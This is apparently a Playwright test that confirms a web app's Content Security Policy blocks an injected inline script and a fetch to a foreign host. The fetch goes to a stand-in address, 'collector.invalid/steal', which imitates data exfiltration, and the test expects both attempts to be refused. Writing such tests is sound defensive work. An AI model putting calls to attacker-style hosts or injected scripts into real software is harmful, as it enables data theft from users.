import { expect, reportPolicyViolations, test } from "./fixtures";

// A page of its own: the shared one fails a test on the violations this test sets out to cause.
test("the built app refuses an injected inline script and a call to a foreign host", async ({
  browser,
  standin,
}) => {
  const page = await browser.newPage();
  const violations: string[] = [];
  page.on("console", (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
  });
  await page.addInitScript(reportPolicyViolations);
  await page.goto(standin.url);
  await expect(page.getByRole("img", { name: "Tarvo" })).toBeVisible();
  expect(violations).toEqual([]);

  const ran = await page.evaluate(() => {
    const script = document.createElement("script");
    script.textContent = "window.injected = true;";
    document.body.append(script);
    return Reflect.get(window, "injected") === true;
  });
  expect(ran).toBe(false);
  const called = await page.evaluate(() =>
    fetch("https://collector.invalid/steal").then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(called).toBe("refused");
  await expect.poll(() => violations.join("\n")).toMatch(/script-src-elem refused inline/);
  await expect.poll(() => violations.join("\n")).toMatch(/connect-src refused https:\/\/collector/);
  await page.close();
});
